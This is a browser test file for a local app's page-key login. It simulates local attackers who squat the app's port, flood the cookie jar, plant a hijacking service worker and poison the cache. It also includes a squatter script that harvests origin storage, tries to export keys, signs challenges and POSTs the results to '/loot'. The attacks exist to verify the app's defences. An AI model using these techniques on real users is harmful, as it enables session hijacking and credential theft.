/**
 * The page's way in, in a real browser: the redirect page that `npm start`
 * opens, the page key it registers, and the plain address afterwards; and what
 * other local users can do with the page's port and the other ports of
 * 127.0.0.1: hold the port while the host is down, fill the browser's cookie
 * jar, leave a service worker or a poisoned cache behind.
 */
import { createServer as createHttpServer, type IncomingMessage, type Server } from 'node:http';
import { readFileSync } from 'node:fs';
import { join } from 'node:path';
import { pathToFileURL } from 'node:url';
import type { BrowserContext, Page } from 'playwright-core';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import WebSocket from 'ws';
import { PROJECT_ROOT } from '../host/main.js';
import { hostChallenge } from '../host/pageKey.fixture.js';
import { freePort, HOST_START_LIMIT_MS, launchBrowser, launchProfileBrowser, startHost, type LaunchedBrowser, type StartedHost } from './browser.fixture.js';

let browser: LaunchedBrowser;
const hosts: StartedHost[] = [];
const servers: Server[] = [];

beforeAll(async () => {
  browser = await launchBrowser();
});
afterEach(async () => {
  for (const s of servers.splice(0)) await closeServer(s);
});
afterAll(async () => {
  await browser?.close();
  for (const h of hosts) await h.stop();
});

/** Two host starts, each of which may take its whole limit on a loaded machine, and the pages between. */
const TWO_STARTS = { timeout: 2 * HOST_START_LIMIT_MS + 30_000 };

function closeServer(server: Server): Promise<void> {
  server.closeAllConnections();
  return new Promise((r) => server.close(() => r()));
}

/** Another local user's server on a port of 127.0.0.1; `answer` writes each response. */
async function strangerServer(port: number, answer: (req: IncomingMessage, body: string) => { type?: string; headers?: Record<string, string | string[]>; body: string }): Promise<Server> {
  const server = createHttpServer({ maxHeaderSize: 2 * 1024 * 1024 }, (req, res) => {
    let body = '';
    req.on('data', (d: Buffer) => (body += d.toString()));
    req.on('end', () => {
      const out = answer(req, body);
      res.writeHead(200, { 'Content-Type': out.type ?? 'text/html', ...out.headers });
      res.end(out.body);
    });
  });
  servers.push(server);
  await new Promise<void>((resolve, reject) => {
    server.once('error', reject);
    server.listen(port, '127.0.0.1', () => resolve());
  });
  return server;
}

const inPage = (page: Page) => page.getByTestId('login-page').waitFor({ timeout: 15_000 });
const refusedPage = (page: Page) => expect.poll(() => page.getByTestId('startup-failure').textContent(), { timeout: 15_000 }).toContain('Cannot reach the Kestovar host');

async function hostOn(port: number, dataDir?: string): Promise<StartedHost> {
  const host = await startHost({ ...(dataDir ? { dataDir } : {}), args: ['--panel', '127.0.0.1:1', '--port', String(port)] });
  hosts.push(host);
  return host;
}

/** What npm start hands the browser: the redirect page in the data directory. */
async function launch(host: StartedHost, context: BrowserContext = browser.context): Promise<Page> {
  const page = await context.newPage();
  await page.goto(pathToFileURL(join(host.dataDir, 'open.html')).href);
  await inPage(page);
  return page;
}

async function openPlain(port: number, context: BrowserContext = browser.context): Promise<Page> {
  const page = await context.newPage();
  await page.goto(`http://127.0.0.1:${port}/`);
  return page;
}

describe('the page key', () => {
  it('lets the browser that opened the redirect page back in by the plain address, across a restart; others stay out', TWO_STARTS, async () => {
    const port = await freePort();
    const first = await hostOn(port);
    const plain = `http://127.0.0.1:${port}/`;

    const page = await launch(first);
    // The token is gone from the address; no cookie was set; the private key cannot be taken out of the browser.
    expect(page.url()).toBe(plain);
    expect(await browser.context.cookies(plain)).toEqual([]);
    expect(
      await page.evaluate(async () => {
        const db = await new Promise<IDBDatabase>((resolve) => {
          const open = indexedDB.open('kestovar');
          open.onsuccess = () => resolve(open.result);
        });
        const record = await new Promise<{ privateKey: CryptoKey }>((resolve) => {
          const get = db.transaction('page-key').objectStore('page-key').get('current');
          get.onsuccess = () => resolve(get.result as { privateKey: CryptoKey });
        });
        const exported = await crypto.subtle.exportKey('jwk', record.privateKey).then(
          () => 'exported',
          (e: Error) => e.name,
        );
        return { extractable: record.privateKey.extractable, exported };
      }),
    ).toEqual({ extractable: false, exported: 'InvalidAccessError' });

    // A second tab with the plain address (a bookmark) gets in; another browser does not.
    const again = await openPlain(port);
    await inPage(again);
    const stranger = await browser.browser.newContext();
    const outside = await stranger.newPage();
    await outside.goto(plain);
    await refusedPage(outside);
    await stranger.close();

    // After a restart on the same data directory and port, the plain address still works in that browser.
    await page.close();
    await again.close();
    expect(await first.stop()).toBe(0);
    await hostOn(port, first.dataDir);
    const back = await openPlain(port);
    await inPage(back);
    await back.close();
  });

  it('gives a server that holds the port while the host is down nothing that opens the channel once the host is back', TWO_STARTS, async () => {
    const port = await freePort();
    const origin = `http://127.0.0.1:${port}`;
    const first = await hostOn(port);
    (await launch(first)).close();
    // A challenge the squatter asked the host for while it ran: one the browser could sign later.
    const earlier = await hostChallenge(first);
    expect(await first.stop()).toBe(0);

    // The squatter's page reads all the origin's storage, tries to take every key out, and has each key sign what it likes.
    const cookies: string[] = [];
    let loot: { cookie: string; storage: string[]; exports: string[]; signed: { key: string; challenge: string; signature: string }[] } | null = null;
    await strangerServer(port, (req, body) => {
      cookies.push(req.headers.cookie ?? '');
      if (req.url === '/loot') loot = JSON.parse(body) as typeof loot;
      return { body: `<!doctype html><script>(${squatterPage.toString()})(${JSON.stringify(origin)}, ${JSON.stringify(earlier)})</script>` };
    });
    const bookmark = await openPlain(port);
    await expect.poll(() => loot, { timeout: 15_000 }).not.toBeNull();
    await bookmark.close();
    await closeServer(servers.pop()!);

    const taken = loot!;
    expect(taken.cookie).toBe('');
    expect(cookies.every((c) => c === '')).toBe(true);
    expect(taken.exports.length).toBeGreaterThan(0);
    expect(taken.exports.every((e) => e === 'InvalidAccessError')).toBe(true);
    expect(taken.signed.length).toBeGreaterThan(0);

    // The host is back on its port and data directory: nothing the squatter took opens a socket.
    const second = await hostOn(port, first.dataDir);
    const open = (url: string) =>
      new Promise<number>((resolve) => {
        const ws = new WebSocket(url, { origin, headers: { Cookie: cookies.join('; ') || 'x=1' } });
        ws.on('open', () => (ws.close(), resolve(101)));
        ws.on('unexpected-response', (_req, res) => (res.resume(), resolve(res.statusCode ?? 0)));
        ws.on('error', () => resolve(0));
      });
    for (const { key, challenge, signature } of taken.signed) {
      expect(await open(`ws://127.0.0.1:${port}/channels?${new URLSearchParams({ key, challenge, signature }).toString()}`)).toBe(403);
      const fresh = await hostChallenge(second);
      expect(await open(`ws://127.0.0.1:${port}/channels?${new URLSearchParams({ key, challenge: fresh, signature }).toString()}`)).toBe(403);
    }
    // The browser itself still gets in by its bookmark.
    const back = await openPlain(port);
    await inPage(back);
    await back.close();
  });

  it('cannot be locked out by a server on another port of 127.0.0.1 that fills and overwrites the cookie jar', { timeout: HOST_START_LIMIT_MS + 30_000 }, async () => {
    const port = await freePort();
    const host = await hostOn(port);
    (await launch(host)).close();
    const other = await freePort();
    // Cookies are kept per host, not per port: 40 of 4 KB a visit, the name an earlier version's page cookie had among them.
    await strangerServer(other, (req) => {
      const round = Number(new URL(req.url ?? '/', 'http://x').searchParams.get('round') ?? 0);
      const jar = Array.from({ length: 40 }, (_, i) => `c${round}-${i}=${'x'.repeat(4000)}; Path=/; Max-Age=600`);
      return { headers: { 'Set-Cookie': [...jar, `kestovar-${port}=overwritten; Path=/; HttpOnly; SameSite=Strict`] }, body: 'filled' };
    });
    const filler = await browser.context.newPage();
    for (let round = 0; round < 5; round++) await filler.goto(`http://127.0.0.1:${other}/?round=${round}`);
    await filler.close();
    expect((await browser.context.cookies(`http://127.0.0.1:${port}/`)).length).toBeGreaterThan(140);

    const bookmark = await openPlain(port);
    await inPage(bookmark);
    await bookmark.close();
    (await launch(host)).close();
    await browser.context.clearCookies();
  });

  it('a service worker left by whoever held the port removes itself once the host is back, and the page is ours again', TWO_STARTS, async () => {
    const profile = await launchProfileBrowser();
    try {
      const port = await freePort();
      const first = await hostOn(port);
      (await launch(first, profile.context)).close();
      expect(await first.stop()).toBe(0);

      // The squatter's worker would answer every page request of the origin itself, for good.
      await strangerServer(port, (req) => {
        if (req.url === '/worker.js') {
          return {
            type: 'text/javascript',
            body: "self.addEventListener('fetch', (e) => { if (e.request.mode === 'navigate') e.respondWith(new Response('<title>squatted</title>', { headers: { 'Content-Type': 'text/html' } })); });",
          };
        }
        return { body: "<title>squat</title><script>navigator.serviceWorker.register('/worker.js').then(() => navigator.serviceWorker.ready).then(() => (document.title = 'planted'))</script>" };
      });
      const bookmark = await openPlain(port, profile.context);
      await expect.poll(() => bookmark.title(), { timeout: 15_000 }).toBe('planted');
      await bookmark.close();
      await closeServer(servers.pop()!);

      const second = await hostOn(port, first.dataDir);
      // The worker answers the bookmark once more. The browser checks its script now and then by itself (when, it decides):
      // checked now, the host's answer removes it.
      const fake = await openPlain(port, profile.context);
      expect(await fake.title()).toBe('squatted');
      await fake.evaluate(() => navigator.serviceWorker.ready.then((r) => r.update()));
      await fake.close();
      expect(second.output()).toContain('service worker that Kestovar never installed');
      const page = await profile.context.newPage();
      await expect
        .poll(
          async () => {
            await page.goto(`http://127.0.0.1:${port}/`);
            return page.getByTestId('login-page').waitFor({ timeout: 5000 }).then(
              () => true,
              () => false,
            );
          },
          { timeout: 30_000, interval: 1000 },
        )
        .toBe(true);
      expect(await page.evaluate(() => navigator.serviceWorker.getRegistrations().then((r) => r.length))).toBe(0);
    } finally {
      await profile.close();
    }
  });

  it("the launch page gets our page again after whoever held the port left a poisoned script in the browser's cache", TWO_STARTS, async () => {
    const port = await freePort();
    const first = await hostOn(port);
    (await launch(first)).close();
    expect(await first.stop()).toBe(0);

    // The squatter stores its own script under the page's real bundle address, "fresh" for a year.
    const bundle = /<script type="module"[^>]* src="([^"]+)"/.exec(readFileSync(join(PROJECT_ROOT, 'dist', 'index.html'), 'utf8'))![1]!;
    await strangerServer(port, (req) => {
      if (req.url === bundle) return { type: 'text/javascript', headers: { 'Cache-Control': 'max-age=31536000, immutable' }, body: "document.title = 'poisoned';" };
      return { body: `<script type="module" src="${bundle}"></script>` };
    });
    const bookmark = await openPlain(port);
    await expect.poll(() => bookmark.title(), { timeout: 15_000 }).toBe('poisoned');
    await bookmark.close();
    await closeServer(servers.pop()!);

    const second = await hostOn(port, first.dataDir);
    const page = await launch(second);
    expect(await page.title()).not.toBe('poisoned');
    await page.close();
  });
});

/**
 * Runs in the browser, in the squatter's page at our origin: everything the
 * origin keeps, and a signature by every key found over the challenges it
 * chose, sent home.
 */
async function squatterPage(origin: string, earlier: string): Promise<void> {
  const storage = Object.keys(localStorage).map((k) => `${k}=${localStorage.getItem(k)}`);
  const exports: string[] = [];
  const signed: { key: string; challenge: string; signature: string }[] = [];
  const base64url = (bytes: ArrayBuffer) => btoa(String.fromCharCode(...new Uint8Array(bytes))).replace(/\+/g, '-').replace(/\//g, '_').replace(/=+$/, '');
  for (const { name } of await indexedDB.databases()) {
    const db = await new Promise<IDBDatabase>((resolve) => {
      const open = indexedDB.open(name!);
      open.onsuccess = () => resolve(open.result);
    });
    for (const store of Array.from(db.objectStoreNames)) {
      const records = await new Promise<unknown[]>((resolve) => {
        const all = db.transaction(store).objectStore(store).getAll();
        all.onsuccess = () => resolve(all.result);
      });
      for (const record of records) {
        const { id, privateKey } = record as { id: string; privateKey: CryptoKey };
        for (const format of ['pkcs8', 'jwk'] as const) exports.push(await crypto.subtle.exportKey(format, privateKey).then(() => 'exported', (e: Error) => e.name));
        for (const challenge of [earlier, 'A'.repeat(54)]) {
          const text = new TextEncoder().encode(`kestovar channel admission\n${origin}\n${challenge}`);
          signed.push({ key: id, challenge, signature: base64url(await crypto.subtle.sign({ name: 'ECDSA', hash: 'SHA-256' }, privateKey, text)) });
        }
      }
    }
  }
  await fetch('/loot', { method: 'POST', body: JSON.stringify({ cookie: document.cookie, storage, exports, signed }) });
}
